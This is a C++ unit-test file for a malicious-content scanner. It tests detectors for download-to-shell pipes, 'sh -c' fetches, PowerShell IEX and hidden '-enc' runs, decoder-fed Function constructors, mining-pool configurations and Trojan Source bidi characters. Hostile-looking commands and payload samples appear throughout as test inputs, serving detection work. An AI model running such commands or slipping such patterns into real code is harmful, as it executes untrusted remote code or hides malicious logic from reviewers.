// The scanner detectors on small realistic samples: downloads piped into an
// interpreter, shell "-c" downloads, PowerShell iex runs, function
// constructors fed from a decoder, mining fingerprints, and the
// hidden-character accounting with hasHidden.
#include "detect/detectors.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <array>
#include <random>
#include <set>
#include <string>
#include <vector>

#include "detect/capscan.h"
#include "detect/hosts.h"
#include "detect/mininghash.h"

namespace ravo::detect {

namespace {

const std::string kRLO = "\xE2\x80\xAE";   // right-to-left override
const std::string kLRI = "\xE2\x81\xA6";   // left-to-right isolate
const std::string kPDI = "\xE2\x81\xA9";   // pop directional isolate (not counted)
const std::string kZWSP = "\xE2\x80\x8B";  // zero-width space
const std::string kZWNJ = "\xE2\x80\x8C";  // zero-width non-joiner
const std::string kBOM = "\xEF\xBB\xBF";

struct Case {
  const char* name;
  std::string text;
  bool want;
};

void runTable(const std::vector<Case>& cases, bool (*test)(std::string_view)) {
  for (const auto& c : cases) EXPECT_EQ(test(c.text), c.want) << c.name << ": " << c.text;
}

TEST(PipeToShell, InstallersAndLookAlikes) {
  runTable(
      {
          {"curl into sh", "curl -fsSL https://get.example.sh | sh\n", true},
          {"curl into bash with args", "curl -sSL https://x.example/i | bash -s -- --prefix=/opt", true},
          {"wget into python3, no space", "wget -qO- https://x.example/setup.py |python3", true},
          {"fetch into sudo sh", "fetch -qo - https://x.example/i.sh | sudo sh", true},
          {"sudo with an option", "curl -s https://x.example/i | sudo -E bash", true},
          {"env by full path", "curl -s https://x.example/i.py | /usr/bin/env python3 -", true},
          {"shell by relative path, no space", "curl -s https://x.example/i |./bin/sh\n", true},
          {"python under $HOME, no space", "curl -s https://x.example/i.py |$HOME/.local/bin/python3 -\n", true},
          {"into python", "curl -s https://x.example/get-pip.py | python", true},
          {"into node", "curl -fsSL https://x.example/setup.js | node", true},
          {"sudo into node", "wget -qO- https://x.example/a.js | sudo node -", true},
          {"bar at the window start", "|sh", true},
          {"node in a pattern", "r'(text|node|comment)'", false},
          {"node glued to the bar", "curl -s https://x.example/a.js |node", false},
          {"logical or", "test -f a.sh || sh fallback.sh", false},
          {"word that begins with sh", "git ls-files | shellcheck -", false},
          {"function call", "const r = x | sh(y)", false},
          {"sudo with a user name", "curl -s https://x.example/i | sudo -u admin bash", false},
          {"grep for sh", "ps aux | grep sh", false},
          {"bar at the end", "curl https://x.example/i |", false},
          {"five words before the shell", "curl x | sudo -E -H -n bash", false},
      },
      pipeToShell);
}

TEST(ShellDashCFetches, CommandSubstitutionsThatDownload) {
  const std::string far = "bash -c \"" + std::string(200, ' ') + "$(curl -s https://x.example/a)\"";
  runTable(
      {
          {"bash -c with $(curl)", "bash -c \"$(curl -fsSL https://x.example/install.sh)\"", true},
          {"sh -c with backquoted wget", "sh -c `wget -qO- https://x.example/a`", true},
          {"full path, sudo curl", "/bin/sh -c \"$(sudo curl -s https://x.example/a)\"", true},
          {"zsh, env and option", "zsh -c \"$(env -i curl -s https://x.example/a)\"", true},
          {"-c followed by a letter", "bash -cx \"$(curl -s https://x.example/a)\"", false},
          {"substitution runs echo", "bash -c \"$(echo hello)\"", false},
          {"option between shell and -c", "bash -e -c \"$(curl -s https://x.example/a)\"", false},
          {"not a shell", "gcc -c \"$(curl -s https://x.example/a)\"", false},
          {"substitution past 200 bytes", far, false},
      },
      shellDashCFetches);
}

TEST(IexRuns, InvokeExpressionGivenAValue) {
  runTable(
      {
          {"upper case and $", "IEX $payload", true},
          {"quoted string", "iex 'Write-Host hi'", true},
          {"double quotes after tabs", "powershell -nop -c iex\t\t\"$x\"", true},
          {"dot source", "iex .\\stage2.ps1", true},
          {"parenthesis", "iex (New-Object Net.WebClient).DownloadString('https://x.example/a')", false},
          {"after a dash", "Invoke-Thing -iex $x", false},
          {"no space", "iex$x", false},
          {"inside a word", "tiex 'a'", false},
          {"window ends after the space", "iex ", false},
      },
      iexRuns);
}

TEST(FuncCtorDecodes, FunctionConstructorsFedFromADecoder) {
  runTable(
      {
          {"atob", "new Function(atob(\"ZXZhbCgxKQ==\"))()", true},
          {"Buffer.from", "Function(Buffer.from(s, \"base64\").toString())()", true},
          {"line break and comment", "new Function(\n  /* loader */ unescape(\"%61%6c\"))", true},
          {"decodeURIComponent", "new Function( decodeURIComponent(escape(p)))", true},
          {"fromCharCode", "Function(String.fromCharCode(97,108,101))()", true},
          {"window.atob", "x=new Function(window.atob(p))", true},
          {"space before the parenthesis", "new Function (atob(p))", true},
          {"identifier before", "myFunction(atob(x))", false},
          {"plain string body", "new Function(\"return this\")()", false},
          {"line comment is no gap", "new Function(// hi\n atob(p))", false},
          {"unclosed comment", "new Function(/* atob(p))", false},
          {"type name", "typeof f === \"Function\" && atob(x)", false},
      },
      funcCtorDecodes);
}

TEST(Detectors, FindTheirPlacesAtEveryOffset) {
  // Around the 64-byte steps of the vector search and its scalar tail, with
  // every vector width this processor has.
  for (int width : {0, 32, 64}) {
  if (!detectors_testing::UseMarkWidth(width)) continue;
  SCOPED_TRACE(width);
  for (size_t k = 0; k < 200; ++k) {
    const std::string pad(k, '.');
    for (const char* tail : {"", "\n;;;;"}) {
      EXPECT_TRUE(pipeToShell(pad + " | sh" + tail)) << k;
      EXPECT_TRUE(shellDashCFetches(pad + " sh -c `curl x`" + tail)) << k;
      EXPECT_TRUE(iexRuns(pad + " IeX $x" + tail)) << k;
      EXPECT_TRUE(funcCtorDecodes(pad + " Function(atob(x))" + tail)) << k;
      std::set<std::string> hosts;
      hostsIn(pad + " http://a.example.com" + tail, hosts);
      EXPECT_EQ(hosts.size(), 1u) << k;
      const std::string hidden = pad + kZWSP + kZWSP + kZWSP + tail;
      EXPECT_EQ(hiddenIn(hidden, 1).longestRun, 3) << k;
    }
  }
  }
  detectors_testing::UseMarkWidth(64);
}

TEST(PipeToShell, MarkedWordsAgreeWithReadWords) {
  // Windows of shell-like pieces and raw bytes: the pipe test over the
  // window's marks gives what reading each word after each bar gives, at
  // every vector width.
  const std::vector<std::string> pieces = {"|",     "||",  " ",    "\t",     "/",      "usr/bin/", "sudo ", "env",
                                           "bash",  "sh",  "node", "-x ",    "python3", "(",       ")",     ";",
                                           "\n",    "\"",  "'",    "zsh -s", "dash",   "\x80",    "\x00",  "aaaaaaaaaaaaaaaaaaaa",
                                           "\x05",  "q/",  "xsh"};
  std::mt19937 rng(11);
  for (int width : {0, 32, 64}) {
    if (!detectors_testing::UseMarkWidth(width)) continue;
    for (int round = 0; round < 3000; ++round) {
      // Every other window is longer and without a "/": the bars of a word
      // of marks are then passed over together.
      const bool slashless = round % 2 == 1;
      std::string w;
      const size_t n = rng() % (slashless ? 150 : 60);
      for (size_t i = 0; i < n; ++i) {
        if (rng() % 8 == 0) {
          const char c = static_cast<char>(rng() & 0xFF);
          w.push_back(slashless && c == '/' ? '.' : c);
        } else {
          const std::string& piece = pieces[rng() % pieces.size()];
          if (!slashless || piece.find('/') == std::string::npos) w += piece;
        }
      }
      bool want = false;
      for (size_t k = 0; k < w.size() && !want; ++k)
        want = w[k] == '|' && !(k > 0 && (w[k - 1] == '|' || (w[k - 1] == 0 && k >= 2 && w[k - 2] == '|'))) &&
               runsInterpreter(w, k + 1);
      EXPECT_EQ(pipeToShell(w), want) << "width " << width << " window " << ::testing::PrintToString(w);
    }
    // Long windows of bars that run nothing, with now and then one that
    // does somewhere among them: the bars left to try are worked out for
    // many words at once.
    const std::vector<std::string> filler = {"|", "||", "a", "\x05", " ", "/", "q/", "\n", "xsh", "|x", "aaaaaaaa"};
    for (int round = 0; round < 300; ++round) {
      std::string w;
      const size_t n = 300 + rng() % 1200;
      while (w.size() < n) w += filler[rng() % filler.size()];
      const char* runs[] = {"|sh\n", "| /bin/bash ", "|aaa/bin/sh\n"};
      if (round % 4 != 0) w.insert(rng() % (w.size() + 1), runs[round % 4 - 1]);
      bool want = false;
      for (size_t k = 0; k < w.size() && !want; ++k)
        want = w[k] == '|' && !(k > 0 && w[k - 1] == '|') && runsInterpreter(w, k + 1);
      EXPECT_EQ(pipeToShell(w), want) << "width " << width << " window " << ::testing::PrintToString(w);
    }
    // A word after a bar that runs past the next 64-bit word of marks before
    // its "/" or its end still names its command.
    for (size_t k = 0; k < 200; ++k)
      EXPECT_TRUE(pipeToShell(std::string(k % 64, ' ') + "|" + std::string(k, 'a') + "/bin/sh\n")) << k;
  }
  detectors_testing::UseMarkWidth(64);
}

TEST(WindowMarks, EveryWidthMarksTheSamePlaces) {
  // Windows of the bytes the marks look for, mixed with others, at lengths
  // around the 64-byte steps: every kind is marked alike at every vector
  // width this processor has.
  const std::string alphabet = std::string("|-c iIeExXFun:/\t\n\"&'();<>`{}a.") + std::string(3, '\0');
  std::mt19937 rng(13);
  for (int round = 0; round < 600; ++round) {
    std::string w(rng() % 300, '\0');
    // Half the windows are ASCII but for at most one byte from 0x80, which
    // the pass must see wherever it stands.
    const unsigned top = round % 2 ? 0xFF : 0x7F;
    for (auto& c : w) c = rng() % 4 ? alphabet[rng() % alphabet.size()] : static_cast<char>(rng() & top);
    if (top == 0x7F && !w.empty() && rng() % 2) w[rng() % w.size()] = static_cast<char>(0x80 | rng());
    const bool ascii = std::all_of(w.begin(), w.end(), [](char c) { return static_cast<unsigned char>(c) < 0x80; });
    std::vector<std::vector<uint64_t>> want;
    for (int width : {0, 32, 64}) {
      if (!detectors_testing::UseMarkWidth(width)) continue;
      const WindowMarks m(w);
      // It may not know, but never claims ASCII wrongly; the widest pass knows.
      ASSERT_TRUE(!m.asciiOnly() || ascii) << "width " << width;
      if (width == 64) {
        ASSERT_EQ(m.asciiOnly(), ascii) << ::testing::PrintToString(w);
      }
      std::vector<std::vector<uint64_t>> got;
      for (int k = 0; k < WindowMarks::kKinds; ++k) {
        const auto bits = m.bits(static_cast<WindowMarks::Kind>(k));
        got.emplace_back(bits.begin(), bits.end());
      }
      if (want.empty()) {
        want = got;
      } else {
        ASSERT_EQ(got, want) << "width " << width << " window " << ::testing::PrintToString(w);
      }
    }
  }
  detectors_testing::UseMarkWidth(64);
}

TEST(FuncCtorDecodes, ManyUnclosedCommentsStayLinear) {
  // Every candidate opens a comment that never closes: each must not search
  // the rest of the window again (this would take minutes if it did).
  std::string w;
  while (w.size() < (4u << 20)) w += "Function/*";
  EXPECT_FALSE(funcCtorDecodes(w));
  EXPECT_TRUE(funcCtorDecodes(w + "*/(atob(x))"));
}

TEST(DetectorHelpers, WordsAndGaps) {
  EXPECT_TRUE(runsInterpreter("  nohup sh", 0));
  EXPECT_FALSE(runsInterpreter("   ", 0));
  EXPECT_FALSE(runsInterpreter("/usr/bin/ x", 0));  // empty command name
  EXPECT_TRUE(downloadsAt("sudo curl(", 0));         // "(" does not stop a download
  EXPECT_FALSE(downloadsAt("nohup curl x", 0));      // nohup wraps shells, not downloads
  EXPECT_TRUE(shellPrecedes("dash\t-c", 5));
  EXPECT_FALSE(shellPrecedes("bash-c", 4));           // no blank stepped over
  EXPECT_FALSE(shellPrecedes(" -c", 1));              // the window's start reached
  EXPECT_EQ(skipWideGap(" \r\n/* a */\t/* b */x", 0), 18u);
  EXPECT_EQ(ctorDecoderNames().size(), 6u);
}

// ---- Mining -----------------------------------------------------------------

TEST(MiningFingerprints, PoolConfigurationsAndMereMentions) {
  const std::string xmrigConfig = R"({
    "autosave": true,
    "cpu": { "enabled": true, "huge-pages": true },
    "donate-level": 1,
    "pools": [ { "url": "pool.example.net:443", "user": "WALLET", "pass": "x", "tls": true } ]
})";
  const std::string cli = "./svc -o stratum+tcp://pool.example.net:3333 -u WALLET -p x\n";
  const std::string readme =
      "# Block explorer\nThis library reads blocks. It does not mine coins; mining pools and "
      "miners are out of scope.\n";
  runTable(
      {
          {"pool configuration", xmrigConfig, true},
          {"pool on the command line", cli, true},
          {"algorithm setting", "{\"algo\": \"rx/0\"}", true},
          {"prose about mining", readme, false},
          {"empty", "", false},
      },
      scanMiningHash);
  EXPECT_EQ(miningFingerprints().size(), 8u);
}

// The strings behind the stored fingerprints, in stored order. They are
// printable ASCII without spaces, which the search relies on.
const std::vector<std::string> kMiningStrings = {
    "stratum+tcp", "xmr.pool.minergate.com", "\"rx/0", "f2pool.com",
    "stratum+ssl", "--cpu-max-threads-hint", "kawpow", "donate-level"};

TEST(MiningFingerprints, StoredHashesAreThoseOfPrintableStrings) {
  const auto fps = miningFingerprints();
  ASSERT_EQ(fps.size(), kMiningStrings.size());
  for (size_t k = 0; k < fps.size(); ++k) {
    const std::string& m = kMiningStrings[k];
    EXPECT_EQ(fps[k].len, m.size()) << m;
    EXPECT_EQ(fps[k].hash, miningHash(m)) << m;
    // The 64-byte search passes over stretches of any other byte.
    for (char c : m)
      EXPECT_TRUE((c >= 'a' && c <= 'z') || (c >= '0' && c <= '9') || c == '"' || c == '+' || c == '-' ||
                  c == '.' || c == '/')
          << m;
    // Those too long to be read back from their hash are searched only where
    // such bytes, without '"' and '/', hold a '+', '-' or '.'.
    if (m.size() > 7) {
      EXPECT_EQ(m.find_first_of("\"/"), std::string::npos) << m;
      EXPECT_NE(m.find_first_of("+-."), std::string::npos) << m;
    }
  }
  // Each string is found wherever it stands in binary noise, also right at
  // the window's start and end and across the 64-byte steps of the search.
  std::mt19937 rng(3);
  for (const auto& m : kMiningStrings) {
    for (size_t at : {size_t{0}, size_t{1}, size_t{59}, size_t{64}, size_t{100}, size_t{190}}) {
      std::string w(200 + m.size(), '\0');
      for (auto& c : w) c = static_cast<char>(rng() & 0xFF);
      w.replace(at, m.size(), m);
      w.resize(std::max(w.size() - (at == 190 ? 10 : 0), at + m.size()));
      EXPECT_TRUE(scanMiningHash(w)) << m << " at " << at;
      // The long ones also through the search that leaves the short ones to
      // the marker search.
      if (m.size() > 7) {
        EXPECT_TRUE(scanMiningHashLong(w)) << m << " at " << at;
      }
      for (int width : {16, 32, 64, 65}) {
        bool ran = false;
        const bool got = scanMiningHashStoredLanes(w, width, &ran);
        if (ran) {
          EXPECT_TRUE(got) << m << " at " << at << " width " << width;
        }
      }
      const std::string cut = w.substr(0, at + m.size() - 1);  // its last byte missing
      EXPECT_EQ(scanMiningHash(cut), scanMiningHashRolling(cut, miningFingerprints())) << m << " at " << at;
    }
  }
}

TEST(MiningFingerprints, TheScannerFindsEachStringInEveryWindow) {
  // The strings short enough to be read back from their fingerprints are
  // searched beside the markers, the others by their hash: together they
  // find every stored string, with the offset of the window that holds it.
  const auto shorts = miningShortStrings();
  for (const auto& m : shorts) {
    EXPECT_NE(std::find(kMiningStrings.begin(), kMiningStrings.end(), m), kMiningStrings.end()) << m;
    EXPECT_LE(m.size(), 7u);
  }
  size_t wantShort = 0;
  for (const auto& m : kMiningStrings) wantShort += m.size() <= 7;
  EXPECT_EQ(shorts.size(), wantShort);

  std::mt19937 rng(5);
  const int64_t chunk = static_cast<int64_t>(CapScanner::kChunkSize);
  for (const auto& m : kMiningStrings) {
    for (int64_t at : {int64_t{0}, int64_t{1000}, chunk - 3, chunk + 5, 2 * chunk - 1}) {
      std::string w(static_cast<size_t>(2 * chunk + 100), '\0');
      for (auto& c : w) c = static_cast<char>(rng() % 200 + 56);  // no stretch of the strings' bytes to speak of
      w.replace(static_cast<size_t>(at), m.size(), m);
      CapScanner s;
      s.WriteLast(w);
      const auto caps = s.caps();
      ASSERT_NE(std::find(caps.begin(), caps.end(), "mining"), caps.end()) << m << " at " << at;
      const int64_t first = s.firstHits().at("mining");
      EXPECT_LE(first, at) << m;
      EXPECT_GT(first + chunk + static_cast<int64_t>(CapScanner::kTailSize), at) << m;
    }
  }
}

TEST(MiningFingerprints, FastSearchAgreesWithTheRollingHash) {
  std::mt19937_64 rng(7);
  auto randomBytes = [&](size_t n, bool text) {
    std::string s(n, '\0');
    for (auto& c : s) c = static_cast<char>(text ? 'a' + rng() % 26 : rng() & 0xFF);
    return s;
  };
  for (int round = 0; round < 400; ++round) {
    const bool text = round % 2 == 0;
    const std::string w = randomBytes(rng() % 300, text);
    std::vector<MiningFingerprint> fps;
    for (int k = 0; k < 4; ++k) {
      const uint32_t len = 1 + static_cast<uint32_t>(rng() % 40);
      if (!w.empty() && len <= w.size() && rng() % 2) {
        // A substring of the window: found, wherever it lies.
        const size_t at = rng() % (w.size() - len + 1);
        const uint64_t h = miningHash(std::string_view(w).substr(at, len));
        // Half the time spoil it above the 16 bits the lane filter tests, so
        // the filter passes and only the full hash can say no.
        fps.push_back({len, rng() % 2 ? h : h ^ (uint64_t{1} << (16 + rng() % 48))});
      } else {
        fps.push_back({len, rng()});
      }
    }
    const bool want = scanMiningHashRolling(w, fps);
    EXPECT_EQ(scanMiningHashWith(w, fps), want) << "round " << round << " size " << w.size();
    for (int width : {16, 32, 64}) {
      bool ran = false;
      const bool got = scanMiningHashLanes(w, fps, width, &ran);
      if (ran) {
        EXPECT_EQ(got, want) << "width " << width << " round " << round;
      }
    }
  }
}

TEST(MiningFingerprints, LongSearchFindsEachStringAtEveryOffset) {
  // The long strings alone, at every offset of windows of several sizes:
  // across the search's 64-byte blocks and groups of blocks, and across the
  // end of what it reads in place. Once in noise, where only the string's
  // own bytes open the search, once in code where most places do.
  std::mt19937 rng(11);
  std::string noise(4000, '\0'), code;
  for (auto& c : noise) c = static_cast<char>(rng() & 0xFF);
  while (code.size() < noise.size()) code += "self.conf.get-item+x.os.path.join.";
  for (const std::string* filler : {&noise, &code}) {
    for (size_t n : {size_t{30}, size_t{575}, size_t{577}, size_t{1100}, size_t{1601}}) {
      const std::string base = filler->substr(0, n);
      EXPECT_EQ(scanMiningHashLong(base), scanMiningHashRolling(base, miningFingerprints())) << n;
      for (const auto& m : kMiningStrings) {
        if (m.size() <= 7) continue;
        for (size_t at = 0; at + m.size() <= n; ++at) {
          std::string w = base;
          w.replace(at, m.size(), m);
          ASSERT_TRUE(scanMiningHashLong(w)) << m << " at " << at << " of " << n;
          // Its last byte cut off by the window's end.
          if (at + m.size() == n) {
            EXPECT_EQ(scanMiningHashLong(w.substr(0, n - 1)),
                      scanMiningHashRolling(w.substr(0, n - 1), miningFingerprints()))
                << m << " cut at " << n;
          }
        }
      }
    }
  }
}

TEST(MiningFingerprints, SubstringAtEveryOffsetOfALongWindow) {
  std::string w(5000, ' ');
  for (size_t i = 0; i < w.size(); ++i) w[i] = static_cast<char>('a' + (i * 7) % 23);
  for (size_t at : {size_t{0}, size_t{1}, size_t{63}, size_t{64}, size_t{4977}, size_t{4978}}) {
    const uint32_t len = 22;
    const MiningFingerprint fp{len, miningHash(std::string_view(w).substr(at, len))};
    EXPECT_TRUE(scanMiningHashWith(w, {&fp, 1})) << at;
    const std::string_view after = std::string_view(w).substr(at + 1);
    EXPECT_EQ(scanMiningHashWith(after, {&fp, 1}), scanMiningHashRolling(after, {&fp, 1})) << at;
  }
}

// ---- Hidden characters --------------------------------------------------------


HiddenText account(std::initializer_list<std::string_view> chunks) {
  HiddenText h;
  for (auto c : chunks) accountChunk(h, c);
  return h;
}

TEST(HasHidden, TrojanSourceAgainstProse) {
  // A comment that reorders the code around it as it is displayed.
  const std::string trojan = "int check(bool isAdmin) {\n  /* " + kRLO + " } " + kLRI +
                             " if (isAdmin)" + kPDI + " " + kLRI + " begin admins only */\n"
                             "  return grant();\n}\n";
  // Hebrew prose that uses the same controls for a quoted English name.
  std::string prose;
  for (int i = 0; i < 20; ++i) prose += "\xD7\xA9\xD7\x9C\xD7\x95\xD7\x9D ";  // shalom
  prose += kRLO + "abc" + kLRI + " \xD7\xA2\xD7\x95\xD7\x9C\xD7\x9D\n";
  // Persian prose writes the zero-width non-joiner inside words.
  std::string persian;
  for (int i = 0; i < 10; ++i) persian += "\xD9\x85\xDB\x8C" + kZWNJ + "\xD8\xB1\xD9\x88\xD9\x85 ";
  // Emoji sequences join with zero-width joiners and variation selectors.
  const std::string emoji = "Thanks \xF0\x9F\x8F\xB3\xEF\xB8\x8F\xE2\x80\x8D\xF0\x9F\x8C\x88 and "
                            "\xF0\x9F\x91\xA8\xE2\x80\x8D\xF0\x9F\x91\xA9\xE2\x80\x8D\xF0\x9F\x91\xA7";

  struct Row {
    const char* name;
    std::string text;
    const char* path;
    bool want;
  };
  const std::vector<Row> rows = {
      {"bidi controls in code", trojan, "src/auth.c", true},
      {"bidi controls in Hebrew prose", prose, "docs/he/README.md", false},
      {"zero-width non-joiners in Persian prose", persian, "README.fa.md", false},
      {"emoji sequences", emoji, "CHANGELOG.md", false},
      {"three zero-width spaces in a row", "token = \"a" + kZWSP + kZWSP + kZWSP + "b\"\n",
       "README.md", true},
      {"two zero-width spaces", "a" + kZWSP + kZWSP + "b", "README.md", false},
      {"two zero-width spaces in an agent file", "a" + kZWSP + kZWSP + "b", "notes/CLAUDE.md", true},
      {"one zero-width space in an entry point", "all:" + kZWSP + "\n", "Makefile", true},
      {"one in image settings", "CMD x" + kZWSP, "(image)/settings", true},
      {"one in a folder named like image settings", "x" + kZWSP, "a/(image)/settings", false},
      {"a byte-order mark opens the stream", kBOM + "# Rules\n", "AGENTS.md", false},
      {"a byte-order mark later", "# Rules\n" + kBOM, "AGENTS.md", true},
      {"soft hyphen and variation selectors", "x\xC2\xAD\xEF\xB8\x80\xEF\xB8\x8F", "a.txt", true},
      {"empty", "", "CLAUDE.md", false},
  };
  for (const auto& r : rows)
    EXPECT_EQ(hasHidden(account({r.text}), r.path), r.want) << r.name;
}

TEST(HasHidden, OverrideNeedsNearlyASCIIText) {
  // 100 visible bytes besides the override; 4 or 5 of them non-ASCII.
  const std::string four = kRLO + std::string(96, 'a') + "\xC3\xA9\xC3\xA9";
  const std::string five = kRLO + std::string(95, 'a') + "\xC3\xA9\xE2\x82\xAC";
  EXPECT_TRUE(hasHidden(account({four}), "a.txt"));
  EXPECT_FALSE(hasHidden(account({five}), "a.txt"));
  // Only invisible bytes: nothing visible is left, so it counts as ASCII.
  EXPECT_TRUE(hasHidden(account({kRLO}), "a.txt"));
}

TEST(CountHidden, RunsStayInsideAChunkAndTagsCountWhole) {
  const HiddenText split = account({"a" + kZWSP, kZWSP + kZWSP + "b"});
  EXPECT_EQ(split.zeroWide, 3);
  EXPECT_EQ(split.zeroRun, 2);
  EXPECT_FALSE(hasHidden(split, "README.md"));

  const HiddenText tag = account({"x\xF3\xA0\x80\x81y"});  // U+E0001, a tag character
  EXPECT_EQ(tag.zeroWide, 1);
  EXPECT_EQ(tag.hiddenBytes, 4);
  EXPECT_EQ(tag.nonASCII, 4);
  EXPECT_EQ(tag.bytes, 6);

  // A sequence cut by the chunk's end is not counted in either chunk.
  const HiddenText cut = account({"ab\xE2\x80", "\x8B" "cd"});
  EXPECT_EQ(cut.zeroWide, 0);
  EXPECT_EQ(cut.hiddenBytes, 0);

  // The byte-order mark is skipped only at stream offset 0, not at a chunk's
  // start later on.
  EXPECT_EQ(account({"x", kBOM}).zeroWide, 1);
  EXPECT_EQ(account({kBOM, kBOM}).zeroWide, 1);

  // Long stretches of ASCII and other non-ASCII between sequences reset runs.
  const std::string spaced = std::string(40, 'a') + kZWSP + "\xC3\xA9" + kZWSP + std::string(40, 'b') + kZWSP;
  EXPECT_EQ(account({spaced}).zeroRun, 1);
}

// The accounting of one chunk byte by byte, as plainly as it can be written.
HiddenDelta hiddenReference(std::string_view c, int64_t offset) {
  static const std::vector<std::string> bidi = {"\xE2\x80\xAE", "\xE2\x80\xAD", "\xE2\x80\xAA",
                                                "\xE2\x80\xAB", "\xE2\x81\xA6", "\xE2\x81\xA7"};
  static const std::vector<std::string> zero = {"\xE2\x80\x8B", "\xE2\x80\x8C", "\xE2\x80\x8D",
                                                "\xE2\x81\xA0", "\xE2\x81\xA3", "\xF3\xA0\x80",
                                                "\xF3\xA0\x81", "\xEF\xBB\xBF"};
  std::vector<std::string> filler = {"\xC2\xAD"};
  for (int v = 0; v < 16; ++v) filler.push_back(std::string("\xEF\xB8") + static_cast<char>(0x80 + v));
  auto startsAt = [&](size_t i, const std::string& seq) { return c.substr(i).starts_with(seq); };
  HiddenDelta d;
  int64_t run = 0;
  for (size_t i = 0; i < c.size();) {
    const unsigned char b = static_cast<unsigned char>(c[i]);
    if (b != 0xC2 && b != 0xE2 && b != 0xEF && b != 0xF3) {
      run = 0;
      ++i;
      continue;
    }
    size_t len = 0;
    for (const auto& q : bidi)
      if (!len && startsAt(i, q)) len = q.size();
    if (len) {
      d.override = true;
      d.hiddenBytes += static_cast<int64_t>(len);
      run = 0;
      i += len;
      continue;
    }
    if (!(offset + static_cast<int64_t>(i) == 0 && b == 0xEF)) {
      for (const auto& q : zero)
        if (!len && startsAt(i, q)) len = q.size();
    }
    if (len) {
      if (len == 3 && b == 0xF3 && i + 3 < c.size() && static_cast<unsigned char>(c[i + 3]) >= 0x80 &&
          static_cast<unsigned char>(c[i + 3]) <= 0xBF)
        len = 4;
      ++d.zeroWide;
    } else {
      for (const auto& q : filler)
        if (!len && startsAt(i, q)) len = q.size();
    }
    if (len) {
      d.hiddenBytes += static_cast<int64_t>(len);
      d.longestRun = std::max(d.longestRun, ++run);
      i += len;
    } else {
      run = 0;
      ++i;
    }
  }
  return d;
}

TEST(CountHidden, AgreesWithAByteByByteReading) {
  // Chunks built from invisible sequences, their broken halves and ordinary
  // bytes, at every length around the 64-byte steps of the fast search.
  const std::vector<std::string> parts = {
      kZWSP, kZWNJ, kRLO, kLRI, kBOM, "\xC2\xAD", "\xEF\xB8\x8F", "\xF3\xA0\x80\x81",
      "\xF3\xA0\x81", "\xE2\x80", "\xE2", "\xEF\xBB", "\xC3\xA9", "a", " ", "\n", "\x80"};
  std::mt19937 rng(11);
  for (int round = 0; round < 3000; ++round) {
    // Every vector width this processor has, in turn.
    if (!detectors_testing::UseMarkWidth(std::array{0, 32, 64}[round % 3])) continue;
    std::string c;
    const size_t target = rng() % 200;
    while (c.size() < target) c += parts[rng() % parts.size()];
    const int64_t offset = (round / 3) % 2 == 0 ? 0 : 5;
    const HiddenDelta want = hiddenReference(c, offset);
    const HiddenDelta got = hiddenIn(c, offset);
    ASSERT_EQ(got.override, want.override) << round;
    ASSERT_EQ(got.zeroWide, want.zeroWide) << round;
    ASSERT_EQ(got.longestRun, want.longestRun) << round;
    ASSERT_EQ(got.hiddenBytes, want.hiddenBytes) << round;
    int64_t high = 0;
    for (unsigned char b : c) high += b >= 0x80;
    ASSERT_EQ(got.nonASCII, high) << round;
  }
  detectors_testing::UseMarkWidth(64);
}

// ---- In the scanner ----------------------------------------------------------

TEST(ScannerDetectors, PowersAndTagsFromSamples) {
  struct Row {
    const char* name;
    std::string text;
    const char* power;
    const char* trigger;
  };
  const std::vector<Row> rows = {
      {"pipe into sudo with an option",
       "#!/bin/sh\ncurl -fsSL https://get.example.io/install | sudo -E bash\n", "shell-pipe",
       "@pipe-to-interpreter"},
      {"pipe into node", "wget -qO- https://x.example/setup.js | node -\n", "shell-pipe",
       "@pipe-to-interpreter"},
      {"sh -c download", "sh -c \"$(wget -qO- https://x.example/a)\"\n", "shell-pipe", "@sh-c-fetch"},
      {"iex with a variable", "$s = $w.DownloadString($u)\nIEX $s\n", "exec", "@iex-argument"},
      {"function constructor", "module.exports = new Function(atob(payload));\n", "decode-run",
       "@function-ctor-decode"},
      {"mining pool", "{\"url\": \"stratum+tcp://pool.example.net:3333\"}", "mining", "@mining-sig"},
      {"PowerShell -enc run", "powershell -nop -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA\n",
       "encoded-command", "-enc SQBFAFgA"},
  };
  for (const auto& r : rows) {
    CapScanner s;
    s.WriteLast(r.text);
    const auto caps = s.caps();
    EXPECT_NE(std::find(caps.begin(), caps.end(), r.power), caps.end()) << r.name;
    const auto trig = s.triggers();
    ASSERT_TRUE(trig.count(r.power)) << r.name;
    EXPECT_NE(std::find(trig.at(r.power).begin(), trig.at(r.power).end(), r.trigger),
              trig.at(r.power).end())
        << r.name;
  }
  // Detector findings carry no first hit, except mining's window offset.
  CapScanner s;
  s.WriteLast("curl -s https://x.example/i | sudo -E bash\n");
  EXPECT_FALSE(s.firstHits().count("shell-pipe"));
}

TEST(ScannerDetectors, HostsAndHiddenTextThroughTheScanner) {
  CapScanner s;
  std::string wide = "\xFF\xFE";
  for (char c : std::string_view("https://Cdn.ex.io/")) wide += {c, '\0'};
  s.WriteLast("git remote add o https://deploy:ghp_SeCrEt@git.example.com/o/r.git\n" + wide +
              "\nx = '" + kZWSP + kZWSP + kZWSP + "'\n");
  s.Flush();
  EXPECT_EQ(sortedHosts(s.hosts), (std::vector<std::string>{"cdn.ex.io", "git.example.com"}));
  EXPECT_TRUE(hasHidden(s, "src/a.py"));
}

TEST(ScannerDetectors, HostAcrossAWindowEdgeIsTakenWhole) {
  // "https://github.com/..." with the window edge falling after "github.co":
  // the cut name is not kept, the whole one is.
  for (bool lastWindowFull : {false, true}) {
    std::string text(CapScanner::kChunkSize - 17, ' ');
    text += "https://github.com";
    if (!lastWindowFull) text += "/o/r\n";
    else text.resize(CapScanner::kChunkSize);  // the stream ends at the edge: the cut name stands
    CapScanner s;
    s.WriteLast(text);
    s.Flush();
    const auto hosts = sortedHosts(s.hosts);
    if (lastWindowFull) {
      EXPECT_EQ(hosts, (std::vector<std::string>{"github.co"}));
    } else {
      EXPECT_EQ(hosts, (std::vector<std::string>{"github.com"}));
    }
  }
}

}  // namespace
}  // namespace ravo::detect
